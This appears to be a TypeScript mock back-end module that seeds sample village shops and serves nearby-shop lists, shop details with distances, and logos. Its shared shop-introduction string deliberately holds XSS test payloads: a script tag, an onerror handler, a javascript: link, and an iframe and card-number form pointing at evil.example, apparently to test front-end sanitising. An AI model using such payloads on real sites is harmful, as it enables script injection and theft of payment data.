// Shops of the route-style back end: the nearby list with its categories and
// pages, one shop's detail, and the shops' logos.
import { raw, routeFail, routeOk, type Area, type StandinRequest, type State } from '../core.ts'
import { badgeSvg, metres } from './merch.ts'

interface Shop {
  id: number
  storename: string
  logo: string
  nav: string
  type: number
  merchid: number
  lat: string
  lng: string
  address: string
  tel: string
  content: string
}

export const SHOP_PAGE_SIZE = 10
export const SHOP_VILLAGE = 101
const LOGO_PREFIX = '/kzr/attachment/images/shop/'

export const SHOP_TYPES = [
  { id: 1, catename: '超市便利' },
  { id: 2, catename: '餐饮美食' },
  { id: 3, catename: '茶叶特产' },
  { id: 4, catename: '生活服务' },
]

const NAMES = ['茶叶铺', '小卖部', '农家乐', '面馆', '理发店', '便民超市', '豆腐坊', '修车铺']
const NAVS = ['', '老字号', '本村推荐', '新店开业']

/** what the back end keeps as a shop's introduction: a relative picture and markup it never cleaned */
const CONTENT =
  '<p>本店经营本村特产，欢迎乡亲们光临。</p>' +
  '<img src="images/shop/intro.svg" alt="店面">' +
  '<script>window.__hacked = 1</script>' +
  '<img src="x" onerror="window.__hacked = 2">' +
  '<a href="javascript:window.__hacked = 3">优惠活动</a>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<form action="https://evil.example/"><input name="card"></form>'

function seedShops(): Shop[] {
  return Array.from({ length: 25 }, (_, i) => {
    const n = i + 1
    // the last shop lies far off, so its distance is shown as beyond 100 km
    const far = n === 25
    return {
      id: 300 + n,
      storename: `梅家坞${NAMES[i % NAMES.length]}${n}号`,
      logo: `images/shop/${300 + n}.svg`,
      nav: NAVS[n % NAVS.length],
      type: (n % SHOP_TYPES.length) + 1,
      merchid: SHOP_VILLAGE,
      lat: far ? '31.500000' : (30.2741 + n * 0.0015).toFixed(6),
      lng: far ? '121.500000' : (120.1613 + (n % 5) * 0.002).toFixed(6),
      address: `西湖区转塘街道梅家坞${n}号`,
      tel: `0571-8700${String(n).padStart(4, '0')}`,
      content: CONTENT,
    }
  })
}

const field = (req: StandinRequest, key: string): unknown =>
  req.body && typeof req.body === 'object' ? (req.body as Record<string, unknown>)[key] : undefined

function withDistance(req: StandinRequest, shop: Shop, lat: number, lng: number) {
  const { type: _type, merchid: _merchid, content, ...rest } = shop
  return {
    ...rest,
    logo: `${req.origin}/kzr/attachment/${shop.logo}`,
    juli: Math.round(metres(lat, lng, Number(shop.lat), Number(shop.lng))),
    content,
  }
}

function getStore(req: StandinRequest, state: State) {
  const lat = Number(field(req, 'lat'))
  const lng = Number(field(req, 'lng'))
  if (!Number.isFinite(lat) || !Number.isFinite(lng)) return routeFail('缺少位置信息')
  const shops = state.shops as Shop[]
  const storeid = field(req, 'storeid')
  if (storeid !== undefined) {
    const shop = shops.find((s) => String(s.id) === String(storeid))
    return shop ? routeOk({ store: withDistance(req, shop, lat, lng) }) : routeFail('商家不存在')
  }
  const type = Number(field(req, 'type') ?? 0) || 0
  const keyword = String(field(req, 'keyword') ?? '').trim()
  const merchid = String(field(req, 'merchid') ?? '')
  const page = Math.max(1, Math.floor(Number(field(req, 'page')) || 1))
  const found = shops.filter(
    (s) =>
      (!merchid || String(s.merchid) === merchid) &&
      (!type || s.type === type) &&
      (!keyword || s.storename.includes(keyword)),
  )
  const store = found.slice((page - 1) * SHOP_PAGE_SIZE, page * SHOP_PAGE_SIZE).map((s) => {
    const { content: _content, ...card } = withDistance(req, s, lat, lng)
    return card
  })
  return routeOk({ store, type: SHOP_TYPES, total: found.length })
}

function logo(req: StandinRequest, state: State) {
  const name = req.path.slice(LOGO_PREFIX.length).replace(/\.svg$/, '')
  if (name === 'intro') return badgeSvg('店', 1)
  const shop = (state.shops as Shop[]).find((s) => String(s.id) === name)
  return shop ? badgeSvg(shop.storename.slice(3, 4), shop.id) : raw(404, 'not found', 'text/plain')
}

export const shopsArea: Area = {
  seed(state) {
    state.shops = seedShops()
  },
  routes: { 'shop.get_store': getStore },
  raw: { [LOGO_PREFIX]: logo },
}
